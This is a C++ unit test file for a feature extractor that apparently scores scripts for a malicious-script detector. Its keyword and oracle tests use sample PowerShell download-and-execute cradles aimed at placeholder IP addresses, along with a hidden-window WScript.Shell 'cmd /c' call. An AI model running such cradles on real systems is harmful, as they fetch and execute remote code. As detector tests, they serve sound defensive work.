#include "internal/engine/mlscript.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <cmath>
#include <map>
#include <random>
#include <thread>
#include <utility>

#include "internal/base/json.h"
#include "internal/base/testing/temp_dir.h"
#include "internal/base/testing/tools.h"
#include "internal/base/strings.h"
#include "internal/base/unicode.h"
#include "internal/engine/ml_testing.h"
#include "internal/engine/text.h"

namespace engine {
namespace {

using testing::factsOf;
using testing::valueOf;

Fact language(std::string_view word) { return factsOf(R"({"script":{"language":")" + std::string(word) + "\"}}"); }

mlVector shape(std::string_view text, std::string_view lang = "") { return mlScriptFeatures(language(lang), text); }

TEST(MLScript, NoBytesGivesNamesAndZeros) {
  mlVector v = mlScriptFeatures(Fact::object(), "");
  EXPECT_EQ(v.names.size(), 43u);
  EXPECT_EQ(v.names, mlScriptFeatureNames());
  EXPECT_THAT(v.values, ::testing::Each(0.0));
}

TEST(MLScript, LanguageFlags) {
  EXPECT_EQ(valueOf(shape("x", "powershell"), "lang_powershell"), 1);
  EXPECT_EQ(valueOf(shape("x", "hta"), "lang_hta"), 1);
  mlVector perl = shape("x", "perl");
  for (size_t i = 0; i < 7; ++i) EXPECT_EQ(perl.values[i], 0);
  EXPECT_EQ(valueOf(mlScriptFeatures(factsOf(R"({"script":{"language":5}})"), "x"), "lang_javascript"), 0);
}

TEST(MLScript, KilobytesAndLines) {
  mlVector v = shape(std::string(2048, 'a'));
  EXPECT_DOUBLE_EQ(valueOf(v, "ids_per_kb"), 0.5);  // one identifier in 2 KB
  EXPECT_DOUBLE_EQ(valueOf(shape(std::string(100, 'a')), "ids_per_kb"), 1);

  v = shape("x = 1\nx = 22\r\n\n   # note\nREM old\nremark = 3\n");
  EXPECT_DOUBLE_EQ(valueOf(v, "lines_log"), std::log2(6));
  EXPECT_DOUBLE_EQ(valueOf(v, "comment_ratio"), 2.0 / 5);
  EXPECT_DOUBLE_EQ(valueOf(v, "repeated_line_ratio"), 2.0 / 5);
  EXPECT_DOUBLE_EQ(valueOf(v, "unique_line_ratio"), 4.0 / 5);
  EXPECT_TRUE(mlComment(":: batch"));
  EXPECT_TRUE(mlComment("Rem x"));
  EXPECT_FALSE(mlComment("remark"));
  EXPECT_TRUE(mlComment("'vb"));
}

TEST(MLScript, CommentStarts) {
  struct {
    std::string_view line;
    bool comment;
  } cases[] = {{"", false},        {"'", true},        {"*", true},          {"# x", true},     {"/", false},
               {"/x", false},      {"//", true},       {"/*", true},         {":", false},      {": x", false},
               {"::", true},       {"rem ", true},     {"REM x", true},      {"rEm\t", false},  {"rem", false},
               {"remark", false},  {"r", false},       {"x # y", false},     {"\xc3\xa9", false}, {"-- sql", false}};
  for (const auto& c : cases) EXPECT_EQ(mlComment(c.line), c.comment) << ::testing::PrintToString(c.line);
}

TEST(MLScript, Identifiers) {
  mlVector v = shape(std::string(15, 'a') + " " + std::string(30, 'b'));
  EXPECT_DOUBLE_EQ(valueOf(v, "id_long_ratio"), 1);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_very_long_ratio"), 0.5);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_mean_entropy"), 0);
  v = shape("ab ab cd");
  EXPECT_DOUBLE_EQ(valueOf(v, "id_unique_ratio"), 2.0 / 3);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_once_ratio"), 0.5);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_vowel_ratio"), 2.0 / 6);  // a, a
}

// Names of every length up to 40 that differ from a run of a's in one byte,
// each once, and the runs themselves twice: names that are nearly equal, and
// enough of them to outgrow the first table.
TEST(MLScript, IdentifiersDifferingInOneByte) {
  constexpr size_t kLongest = 40;
  std::string text;
  for (size_t length = 1; length <= kLongest; ++length) {
    const std::string run(length, 'a');
    text += run + " " + run + "\n";
    for (size_t at = 0; at < length; ++at) {
      std::string id = run;
      id[at] = 'b';
      text += id + " ";
    }
  }
  const double runs = kLongest, once = kLongest * (kLongest + 1) / 2;
  const mlVector v = shape(text);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_unique_ratio"), (runs + once) / (2 * runs + once));
  EXPECT_DOUBLE_EQ(valueOf(v, "id_once_ratio"), once / (runs + once));
}

TEST(MLScript, InvalidUTF8IsOneReplacementEach) {
  mlVector v = shape("a\xff" "b\xe2\x82");
  EXPECT_DOUBLE_EQ(valueOf(v, "symbol_ratio"), 2.0 / 4);
  EXPECT_DOUBLE_EQ(valueOf(v, "non_ascii_ratio"), 2.0 / 4);
  EXPECT_DOUBLE_EQ(valueOf(v, "bytes_log"), std::log2(8 + 1));
}

TEST(MLScript, EntropyInCodePoints) {
  EXPECT_EQ(runeEntropy(""), 0);
  EXPECT_DOUBLE_EQ(runeEntropy("ab"), 1);
  EXPECT_DOUBLE_EQ(runeEntropy("éé€€"), 1);
}

using span = std::pair<size_t, size_t>;  // offset and size in the text

// The identifier expression matched character by character, as decoding
// reads the text.
std::vector<span> referenceIdentifiers(std::string_view text) {
  auto start = [](char32_t c) {
    return (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z') || c == '_' || (c >= 0xC0 && c <= 0x24F);
  };
  auto part = [&](char32_t c) { return start(c) || (c >= '0' && c <= '9'); };
  std::vector<span> ids;
  for (size_t i = 0; i < text.size();) {
    base::DecodedRune r = base::DecodeRune(text, i);
    if (!start(r.rune)) {
      i += r.size;
      continue;
    }
    const size_t from = i;
    do {
      i += r.size;
    } while (i < text.size() && part((r = base::DecodeRune(text, i)).rune));
    ids.emplace_back(from, i - from);
  }
  return ids;
}

std::vector<span> identifiers(std::string_view text) {
  std::vector<span> ids;
  for (std::string_view id = mlNextIdentifier(text, 0); !id.empty();) {
    const auto at = static_cast<size_t>(id.data() - text.data());
    ids.emplace_back(at, id.size());
    id = mlNextIdentifier(text, at + id.size());
  }
  return ids;
}

// -p log2 p summed over the code points in ascending order, the order every
// faster path keeps.
double referenceEntropy(std::string_view text) {
  std::map<char32_t, size_t> counts;
  size_t n = 0;
  for (size_t i = 0; i < text.size(); ++n) {
    const base::DecodedRune r = base::DecodeRune(text, i);
    ++counts[r.rune];
    i += r.size;
  }
  double h = 0;
  for (const auto& [rune, count] : counts) {
    const double p = static_cast<double>(count) / static_cast<double>(n);
    h -= p * std::log2(p);
  }
  return h;
}

// A random text of up to maxLength bytes, of ASCII alone on even rounds and
// of any bytes on odd ones: identifier bytes, the edges of U+00C0–U+024F,
// characters of each class, and lead and continuation bytes out of place.
std::string randomText(std::mt19937& rng, int round, size_t maxLength) {
  static const std::vector<std::string> ascii = {"a", "Z", "_", "0", "9", ".", "(", " ", "\t", "\n", "x1", "~"};
  static const std::vector<std::string> any = [] {
    std::vector<std::string> all = ascii;
    for (const char* other : {"\u00a0", "\u00bf", "À", "ÿ", "Ā", "ɏ", "ɐ", "é€", "😀", "Ω", "ǅ", "٣", "\u2003",
                              "\xc3", "\xc9", "\xc2", "\x80", "\xbf", "\xff", "\xe2\x82", "\xf0\x9f"})
      all.emplace_back(other);
    return all;
  }();
  const std::vector<std::string>& alphabet = round % 2 == 0 ? ascii : any;
  std::string text;
  const size_t length = rng() % (maxLength + 1);
  while (text.size() < length) text += alphabet[rng() % alphabet.size()];
  return text;
}

// Lengths around the entropy's short-text size.
TEST(MLScript, IdentifiersAndEntropyEqualTheReferenceOnRandomText) {
  std::mt19937 rng(11);
  for (int round = 0; round < 4000; ++round) {
    const std::string text = randomText(rng, round, 90);
    EXPECT_EQ(identifiers(text), referenceIdentifiers(text)) << ::testing::PrintToString(text);
    EXPECT_EQ(runeEntropy(text), referenceEntropy(text)) << ::testing::PrintToString(text);
  }
}

struct classCounts {
  double runes = 0, letters = 0, digits = 0, spaces = 0, symbols = 0, upper = 0, nonASCII = 0;
};

// The character classes read one decoded character at a time.
classCounts referenceClasses(std::string_view text) {
  classCounts n;
  for (size_t i = 0; i < text.size();) {
    const base::DecodedRune r = base::DecodeRune(text, i);
    i += r.size;
    ++n.runes;
    const std::string_view category = base::GeneralCategory(r.rune);
    if (category.starts_with('L')) {
      ++n.letters;
      if (category == "Lu") ++n.upper;
    } else if (category == "Nd") {
      ++n.digits;
    } else if (base::IsWhiteSpace(r.rune)) {
      ++n.spaces;
    } else {
      ++n.symbols;
    }
    if (r.rune > 127) ++n.nonASCII;
  }
  return n;
}

TEST(MLScript, ClassesEqualTheReferenceOnRandomText) {
  std::mt19937 rng(13);
  for (int round = 0; round < 2000; ++round) {
    const std::string bytes = randomText(rng, round, 300);
    const std::string text = decodeText(bytes).text;
    const classCounts want = referenceClasses(text);
    const double runes = std::max(want.runes, 1.0);
    const mlVector v = shape(bytes);
    const std::string shown = ::testing::PrintToString(bytes);
    EXPECT_EQ(valueOf(v, "letter_ratio"), want.letters / runes) << shown;
    EXPECT_EQ(valueOf(v, "digit_ratio"), want.digits / runes) << shown;
    EXPECT_EQ(valueOf(v, "space_ratio"), want.spaces / runes) << shown;
    EXPECT_EQ(valueOf(v, "symbol_ratio"), want.symbols / runes) << shown;
    EXPECT_EQ(valueOf(v, "upper_ratio"), want.upper / std::max(want.letters, 1.0)) << shown;
    EXPECT_EQ(valueOf(v, "non_ascii_ratio"), want.nonASCII / runes) << shown;
    EXPECT_EQ(valueOf(v, "text_entropy"), referenceEntropy(text)) << shown;
  }
}

// The repeated and distinct lines counted in an ordered map of the lines,
// trimmed, with each run of digits as one 0.
std::pair<double, double> referenceLineRepeats(std::string_view text, double& lines) {
  std::map<std::string, size_t> counts;
  lines = 0;
  for (size_t start = 0; start <= text.size();) {
    size_t end = text.find('\n', start);
    if (end == std::string_view::npos) end = text.size();
    const std::string line = base::TrimSpace(text.substr(start, end - start));
    start = end + 1;
    if (line.empty()) continue;
    ++lines;
    std::string normalized;
    for (size_t i = 0; i < line.size(); ++i)
      if (!std::isdigit(static_cast<unsigned char>(line[i])) || i == 0 ||
          !std::isdigit(static_cast<unsigned char>(line[i - 1])))
        normalized += std::isdigit(static_cast<unsigned char>(line[i])) ? '0' : line[i];
    ++counts[normalized];
  }
  double repeated = 0;
  for (const auto& [line, count] : counts)
    if (count > 1) repeated += static_cast<double>(count);
  return {repeated, static_cast<double>(counts.size())};
}

// Lines from a small alphabet repeat, often only up to their digits; up to
// 2,000 lines outgrow the table of distinct lines more than once, and long
// lines differ from each other in a byte.
TEST(MLScript, LineRepeatsEqualTheReferenceOnRandomText) {
  static const std::vector<std::string> pieces = {"a", "b", "7", "42", "0", " ", "\t", "#", "x=1", "\n", "\n\n"};
  std::mt19937 rng(17);
  for (int round = 0; round < 300; ++round) {
    std::string text;
    const size_t length = rng() % 12000;
    while (text.size() < length) text += pieces[rng() % (round % 3 == 0 ? 6 : pieces.size())];
    if (round % 5 == 0) text += "\n" + std::string(40, 'q') + "1\n" + std::string(40, 'q') + "2\n" + std::string(40, 'q') + "b";
    double lines = 0;
    const auto [repeated, distinct] = referenceLineRepeats(text, lines);
    const double M = std::max(lines, 1.0);
    const mlVector v = shape(text);
    const std::string shown = ::testing::PrintToString(text.substr(0, 200));
    EXPECT_EQ(valueOf(v, "lines_log"), std::log2(lines + 1)) << shown;
    EXPECT_EQ(valueOf(v, "repeated_line_ratio"), repeated / M) << shown;
    EXPECT_EQ(valueOf(v, "unique_line_ratio"), distinct / M) << shown;
  }
}

TEST(MLScript, KeywordCountsIgnoreThePrefilterOnNonASCII) {
  const std::string ascii = "IEX (New-Object Net.WebClient).DownloadString('http://192.0.2.1/a'); eval(x); Start-Sleep 1";
  const auto plain = mlCountWords(ascii);
  EXPECT_THAT(plain, ::testing::ElementsAre(2, 1, 0, 0, 0, 1, 0, 1));
  EXPECT_EQ(mlCountWords(ascii + " é"), plain);
  // The prefilter reads keywords in any case, as the patterns do.
  EXPECT_THAT(mlCountWords("ExEcUtEgLoBaL x; WSCRIPT.SLEEP 5"), ::testing::ElementsAre(1, 0, 0, 0, 0, 0, 0, 1));
}

TEST(MLScript, ManyThreadsCountAlike) {
  std::string text;
  for (int i = 0; i < 200; ++i) text += "var s = String.fromCharCode(72) + 'x'; WScript.Sleep(10); eval(s);\n";
  const mlVector want = shape(text, "javascript");
  std::vector<std::jthread> threads;
  std::vector<mlVector> got(8);
  for (size_t i = 0; i < got.size(); ++i) threads.emplace_back([&, i] { got[i] = shape(text, "javascript"); });
  threads.clear();
  for (const mlVector& v : got) EXPECT_EQ(v.values, want.values);
}

struct oracleCase {
  std::string name;
  std::string bytes;
  std::string language;
};

TEST(MLScript, EqualsAnIndependentReading) {
  VANTOR_REQUIRE_TOOL("/usr/bin/python3");
  std::string utf16 = "\xff\xfe";
  for (char c : std::string("$a = \"x\" + 'y'\r\nInvoke-Expression $a # run\r\n")) utf16 += std::string{c, '\0'};
  const std::vector<oracleCase> cases = {
      {"powershell", "$c = New-Object Net.WebClient\n$c.DownloadString(\"http://198.51.100.7/p\") | IEX\n"
                     "Start-Sleep -Seconds 5\n# comment 1\n# comment 22\n[char]65 + [char]66\n", "powershell"},
      {"javascript", "var shell = new ActiveXObject('WScript.Shell');\nshell.Run(\"cmd /c \" + cmd, 0);\n"
                     "var s = String.fromCharCode(104, 105).split('').reverse().join('');\nsetTimeout(f, 10);\n",
       "javascript"},
      {"vbscript", "Set fso = CreateObject(\"Scripting.FileSystemObject\")\nRem note\n"
                   "x = Mid(s, 1, 2) & Chr(65) & \"tail\"\nWScript.Sleep 100\n", "vbscript"},
      {"utf16", utf16, "powershell"},
      {"invalid utf-8", "echo \xff\xfe\xfd caf\xc3\xa9 \xe2\x82 na\xc3\xafve eval(x)\n\xc0\xaf end", "shell"},
      {"non-ascii", "función = 'año' + \"niño\"; Ärger_ÿ = ÆØÅ(1);\n  \u00a0\u2003 línea\n", "python"},
  };
  base::testing::TempDir dir;
  for (const oracleCase& c : cases) {
    const std::string path = dir.Write(c.name, c.bytes);
    base::RunOutput run = base::testing::RunTool(
        {"/usr/bin/python3", std::string(TESTDATA_DIR) + "/ml/script_oracle.py", path, c.language});
    ASSERT_TRUE(run.status) << run.err;
    std::vector<double> want;
    ASSERT_TRUE(base::json::Unmarshal(run.out, want)) << run.out;
    const mlVector got = mlScriptFeatures(language(c.language), c.bytes);
    ASSERT_EQ(want.size(), got.values.size());
    for (size_t i = 0; i < want.size(); ++i)
      EXPECT_NEAR(got.values[i], want[i], 1e-12 * std::max(1.0, std::fabs(want[i])))
          << c.name << ": " << got.names[i];
  }
}

}  // namespace
}  // namespace engine
